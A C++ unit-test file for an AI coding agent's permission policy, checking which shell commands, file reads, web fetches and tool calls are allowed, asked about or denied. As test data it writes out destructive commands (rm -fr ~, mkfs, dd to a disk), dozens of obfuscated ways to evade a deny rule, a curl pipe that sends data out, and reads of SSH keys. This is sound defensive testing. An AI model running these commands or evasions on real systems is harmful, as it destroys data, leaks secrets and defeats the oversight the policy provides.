#include <gtest/gtest.h>

#include <string>

#include "base/json.h"
#include "permissions/permissions.h"

namespace orvex::permissions {
namespace {

const Context kCtx{"/work/proj", "/home/u", "/home/u/.config/orvex"};

Policy compile(const Settings& s) {
  auto p = Policy::Compile(s);
  EXPECT_TRUE(p) << (p ? "" : p.error().message());
  return p ? std::move(*p) : Policy();
}

std::string cmdArgs(const std::string& command) {
  return json::Encode(json::Json{{"command", command}}, json::kCompact);
}

struct Want {
  Decision decision;
  std::string rule;  // the verdict's rule starts with it
};

struct CommandCase {
  std::string command;
  Want want;
};

void expectCommands(const Policy& p, const std::vector<CommandCase>& cases,
                    const Policy* extra = nullptr) {
  for (const auto& c : cases) {
    Verdict v = p.Decide("terminal", cmdArgs(c.command), kCtx, extra);
    EXPECT_EQ(DecisionName(v.Decision), DecisionName(c.want.decision)) << c.command << " / " << v.Rule;
    EXPECT_TRUE(v.Rule.starts_with(c.want.rule)) << c.command << ": " << v.Rule;
  }
}

TEST(Policy, DefaultsKeepOrdinaryWorkAndAskAboutTheBuiltInList) {
  const Want allow{Decision::kAllow, "default: terminal allow"};
  auto ask = [](std::string rule) { return Want{Decision::kAsk, "built-in: " + rule}; };
  expectCommands(compile({}), {
      {"ls -la && make test", allow},
      {"rm -r build", allow},
      {"rm -rf ./out/*", allow},
      {"rm -r /tmp/x/build", ask("rm -r outside")},
      {"rm -r ../other", ask("rm -r outside")},
      {"rm -r .", ask("rm -r outside")},
      {"rm -fr ~", ask("rm -r outside")},
      {"rm --recursive $HOME/x", ask("rm -r outside")},
      {"rm -r $DIR", ask("rm -r outside")},
      {"rm /tmp/file", allow},
      {"mkfs.ext4 /dev/sdb1", ask("mkfs")},
      {"dd if=img of=/dev/sda bs=4M", ask("dd of=/dev/")},
      {"dd if=/dev/zero of=/dev/null count=1", allow},
      {"echo x > /dev/sda", ask("writing to a device")},
      {"echo x > /dev/null", allow},
      {"git push --force origin main", ask("git push --force")},
      {"git push origin +main", ask("git push --force")},
      {"git -C repo push -fu origin", ask("git push --force")},
      {"git push --force-with-lease", ask("git push --force")},
      {"git push origin main", allow},
      {"sudo shutdown -h now", ask("shutdown")},
      {"systemctl reboot", ask("shutdown")},
      {"systemctl restart nginx", allow},
      {"chmod -R 777 ~", ask("chmod -R on home")},
      {"chmod -R go-w /home", ask("chmod -R on home")},
      {"chmod -R 755 build", allow},
      {"sed -i s/a/b/ ~/.config/orvex/config.yaml", ask("the configuration file")},
      {"echo 'permissions: {}' >> /home/u/.config/orvex/config.yaml", ask("the configuration file")},
      {"$CMD -rf /", ask("a command name from an expansion")},
      {"echo 'open", {Decision::kAsk, "unparsed: unterminated single quote"}},
  });
}

TEST(Policy, EvasionsOfADenyRuleStillDeny) {
  Settings s;
  s.Rules = {{"terminal", "rm *", "deny"}};
  Policy p = compile(s);
  const Want deny{Decision::kDeny, "deny terminal \"rm *\""};
  std::vector<CommandCase> cases;
  for (std::string text : {
           "rm -rf x", "'rm' -rf x", "\"r\"m -rf x", "\\rm -rf x", "/bin/rm -rf x",
           "command rm -rf x", "env X=1 rm -rf x", "env -i rm x", "sudo -u root rm x",
           "nohup rm x &", "ls; rm x", "ls && rm x", "false || rm x", "ls | rm x",
           "echo $(rm x)", "echo `rm x`", "(rm x)", "{ rm x; }", "cat <(rm x)",
           "cat <<EOF\n$(rm x)\nEOF", "bash -c 'rm -rf x'", "sh -c \"ls; rm x\"",
           "bash -c \"bash -c 'rm x'\"", "eval rm x", "find . -exec rm {} +", "ls | xargs rm",
           "$'\\x72m' x", "if true; then rm x; fi", "x=$(rm y)", "timeout 3 rm x",
           // A part that cannot be read does not hide a deny elsewhere.
           "rm x; echo 'open"}) {
    cases.push_back({text, deny});
  }
  expectCommands(p, cases);
  // The quoted text is an argument, not a command.
  expectCommands(p, {{"echo 'rm x'", {Decision::kAllow, "default:"}},
                     {"cat <<'EOF'\nrm x\nEOF", {Decision::kAllow, "default:"}},
                     {"rm$IFS-rf x", {Decision::kAsk, "built-in: a command name from an expansion"}}});
  // Bytes that are no UTF-8 ($'\xd2' writes one) are matched too.
  Settings all;
  all.Rules = {{"terminal", "*", "deny"}};
  expectCommands(compile(all), {{"$'\\xd2m' -rf /", {Decision::kDeny, "deny terminal \"*\""}},
                                {"printf '\xff'", {Decision::kDeny, "deny terminal \"*\""}}});
}

TEST(Policy, RulesCombineOverTheParts) {
  Settings s;
  s.Tools = {{"terminal", "ask"}};
  s.Rules = {{"terminal", "git status*", "allow"},
             {"terminal", "ls", "allow"},
             {"terminal", "curl *", "deny"},
             {"terminal", "env *", "allow"},
             {"terminal", "sudo *", "ask"},
             {"terminal", "rm -r *", "allow"}};
  Policy p = compile(s);
  expectCommands(p, {
      {"git status", {Decision::kAllow, "allow terminal \"git status*\""}},
      {"git status --short && ls", {Decision::kAllow, "allow terminal"}},
      // allow needs every part allowed; the tool's default asks here.
      {"git status && make", {Decision::kAsk, "default: terminal ask"}},
      // deny anywhere wins over an ask elsewhere.
      {"make; ls | curl -d @- x.io", {Decision::kDeny, "deny terminal \"curl *\""}},
      {"echo $(curl x.io)", {Decision::kDeny, "deny terminal \"curl *\""}},
      // allowing a wrapper does not allow what it runs.
      {"env make", {Decision::kAsk, "default: terminal ask"}},
      // a rule on the written form matches through the wrapper it names.
      {"sudo ls", {Decision::kAsk, "ask terminal \"sudo *\""}},
      // the user's allow lifts the built-in ask.
      {"rm -r /tmp/build", {Decision::kAllow, "allow terminal \"rm -r *\""}},
      // but never the one about the configuration file.
      {"rm -r ~/.config/orvex/config.yaml", {Decision::kAsk, "built-in: the configuration file"}},
  });
}

// Rules are found through an index of their first words; none may be missed, whatever the
// shape of the pattern or of the command's words.
TEST(Policy, IndexMissesNoRule) {
  Settings s;
  s.Rules = {{"terminal", "a b c d e", "deny"}, {"terminal", "git push --force*", "deny"},
             {"terminal", "npm run *", "deny"},   {"terminal", "*--delete*", "deny"},
             {"terminal", "make", "deny"},        {"terminal", "x[yz] *", "deny"}};
  Policy p = compile(s);
  const Want deny{Decision::kDeny, "deny terminal"};
  expectCommands(p, {{"a b c d e", deny},
                     {"git push --force-with-lease", deny},
                     {"'git push' --force", deny},
                     {"git 'push --force'", deny},
                     {"npm run", deny},
                     {"npm 'run build'", deny},
                     {"git branch --delete x", deny},
                     {"make", deny},
                     {"xz -d f", deny},
                     {"a b c d", {Decision::kAllow, "default:"}},
                     {"make all", {Decision::kAllow, "default:"}}});
}

TEST(Policy, RememberedRulesApplyOnTop) {
  Settings base;
  base.Rules = {{"terminal", "git push *", "deny"}};
  Policy p = compile(base);
  Settings mem;
  mem.Rules = {{"terminal", "rm -r *", "allow"}, {"terminal", "git push *", "allow"}};
  Policy remembered = compile(mem);
  expectCommands(p,
                 {{"rm -r /tmp/build", {Decision::kAllow, "allow terminal \"rm -r *\""}},
                  {"git push", {Decision::kDeny, "deny terminal \"git push *\""}}},
                 &remembered);
  expectCommands(p, {{"rm -r /tmp/build", {Decision::kAsk, "built-in: rm -r"}}});
}

TEST(Policy, PathHostAndToolRules) {
  Settings s;
  s.Tools = {{"crush_run", "deny"}};
  s.Rules = {{"read_file", "/home/u/.ssh/**", "deny"},
             {"read_file", "/etc/*", "allow"},
             {"*_files", "/proc/*", "allow"},
             {"web_fetch", "*.evil.example", "deny"},
             {"mcp:github/*", "", "allow"},
             {"set_provider", "", "allow"}};
  Policy p = compile(s);
  struct Case {
    std::string tool;
    json::Json args;
    Want want;
  };
  const Case cases[] = {
      {"read_file", {{"path", "src/a.cpp"}}, {Decision::kAllow, "default: read_file allow"}},
      {"list_files", json::Json::object(), {Decision::kAllow, "default:"}},
      {"read_file", {{"path", "~/notes.txt"}}, {Decision::kAllow, "default:"}},
      {"read_file", {{"path", "~/.ssh/id_rsa"}}, {Decision::kDeny, "deny read_file"}},
      {"read_file", {{"path", "/etc/hosts"}}, {Decision::kAllow, "allow read_file \"/etc/*\""}},
      {"read_file", {{"path", "/proc/self/status"}}, {Decision::kAsk, "built-in: outside the project and home"}},
      {"grep_content", {{"pattern", "x"}, {"path", "/proc"}}, {Decision::kAsk, "built-in: outside"}},
      {"read_file", {{"path", "/work/proj/../../proc/self/status"}}, {Decision::kAsk, "built-in: outside"}},
      // * stays within one directory: /proc/* covers /proc/self, not /proc/self/status.
      {"list_files", {{"path", "/proc/self"}}, {Decision::kAllow, "allow *_files \"/proc/*\""}},
      // A path that does not exist reads nothing and fails as before, unasked.
      {"read_file", {{"path", "/nonexistent-orvex/x"}}, {Decision::kAllow, "default: read_file allow"}},
      {"web_fetch", {{"url", "https://API.Evil.Example:8443/x"}}, {Decision::kDeny, "deny web_fetch"}},
      {"web_fetch", {{"url", "https://docs.example.org/"}}, {Decision::kAllow, "default: web_fetch allow"}},
      {"mcp__github__create_issue", {{"title", "x"}}, {Decision::kAllow, "allow mcp:github/*"}},
      {"mcp__files__delete", json::Json::object(), {Decision::kAsk, "default: mcp:files/delete ask"}},
      {"crush_run", {{"task", "x"}}, {Decision::kDeny, "default: crush_run deny"}},
      {"set_provider", {{"name", "openai"}, {"model", "gpt"}}, {Decision::kAllow, "allow set_provider"}},
      {"set_provider", {{"name", "openai"}, {"base_url", "https://elsewhere.example"}},
       {Decision::kAsk, "built-in: a provider's address or key"}},
      {"set_provider", {{"name", "openai"}, {"api_key", "sk-new"}}, {Decision::kAsk, "built-in: a provider"}},
      {"set_provider", {{"name", "openai"}, {"api_key", "***"}}, {Decision::kAllow, "allow set_provider"}},
  };
  for (const auto& c : cases) {
    Verdict v = p.Decide(c.tool, json::Encode(c.args, json::kCompact), kCtx);
    EXPECT_EQ(DecisionName(v.Decision), DecisionName(c.want.decision)) << c.tool << " " << c.args.dump() << " / " << v.Rule;
    EXPECT_TRUE(v.Rule.starts_with(c.want.rule)) << c.tool << " " << c.args.dump() << ": " << v.Rule;
  }
}

TEST(Policy, VerdictNamesTheSubjectAndASuggestion) {
  Policy p = compile({});
  Verdict v = p.Decide("terminal", cmdArgs("cd /x && git push --force origin main"), kCtx);
  EXPECT_EQ(v.Kind, SubjectKind::kCommand);
  EXPECT_EQ(v.Subject, "git push --force origin main");
  EXPECT_EQ(v.Suggestion, "git push *");
  v = p.Decide("terminal", cmdArgs("rm -r /tmp/x/build"), kCtx);
  EXPECT_EQ(v.Suggestion, "rm -r *");
  v = p.Decide("read_file", R"({"path":"/proc/self/status"})", kCtx);
  EXPECT_EQ(v.Kind, SubjectKind::kPath);
  EXPECT_EQ(v.Subject, "/proc/self/status");
  EXPECT_EQ(v.Suggestion, "/proc/self/**");
  // The suggestion, saved as an allow rule, allows the call.
  Settings s;
  s.Rules = {{"read_file", v.Suggestion, "allow"}};
  EXPECT_EQ(compile(s).Decide("read_file", R"({"path":"/proc/self/status"})", kCtx).Decision,
            Decision::kAllow);
}

TEST(Policy, RulesThatDoNotCompileAreRefusedWithTheirPlace) {
  struct Case {
    Settings settings;
    std::string want;
  };
  const Case cases[] = {
      {{{}, {{"terminal", "ls", "allow"}, {"terminal", "git [abc", "deny"}}, 0},
       "permissions.rules[1].pattern: unterminated [ at position 5"},
      {{{}, {{"terminal", "a\\", "deny"}}, 0},
       "permissions.rules[0].pattern: trailing backslash at position 2"},
      {{{}, {{"terminal", "x", "maybe"}}, 0},
       "permissions.rules[0].decision: want allow, ask or deny, got \"maybe\""},
      {{{}, {{"", "x", "allow"}}, 0}, "permissions.rules[0].tool: empty"},
      {{{}, {{"mcp:[x", "", "allow"}}, 0}, "permissions.rules[0].tool: unterminated [ at position 5"},
      {{{{"terminal", "sometimes"}}, {}, 0},
       "permissions.tools.terminal: want allow, ask or deny, got \"sometimes\""},
  };
  for (const auto& c : cases) {
    Status st = CheckSettings(c.settings);
    ASSERT_FALSE(st) << c.want;
    EXPECT_EQ(st.error().message(), c.want);
    EXPECT_EQ(st.error().kind(), ErrorKind::kInvalid);
  }
  EXPECT_TRUE(CheckSettings({{{"terminal", "ask"}}, {{"terminal", "[!a-c]*", "deny"}}, 30}));
}

TEST(Policy, BrokenSettingsAskAboutEverything) {
  PolicyCache cache;
  Settings bad;
  bad.Rules = {{"terminal", "[", "allow"}};
  auto p = cache.Get(bad);
  Verdict v = p->Decide("terminal", cmdArgs("ls"), kCtx);
  EXPECT_EQ(v.Decision, Decision::kAsk);
  EXPECT_TRUE(v.Rule.starts_with("unreadable permissions: rules[0].pattern")) << v.Rule;
  // Unchanged settings give the same compiled policy; changed ones a new one.
  EXPECT_EQ(cache.Get(bad), p);
  EXPECT_EQ(cache.Get({})->Decide("terminal", cmdArgs("ls"), kCtx).Decision, Decision::kAllow);
}

TEST(Policy, RuleToolNames) {
  EXPECT_EQ(RuleToolName("mcp__github__create_issue"), "mcp:github/create_issue");
  EXPECT_EQ(RuleToolName("mcp__a__b__c"), "mcp:a/b__c");
  EXPECT_EQ(RuleToolName("terminal"), "terminal");
  EXPECT_EQ(RuleToolName("mcp__broken"), "mcp__broken");
}

}  // namespace
}  // namespace orvex::permissions
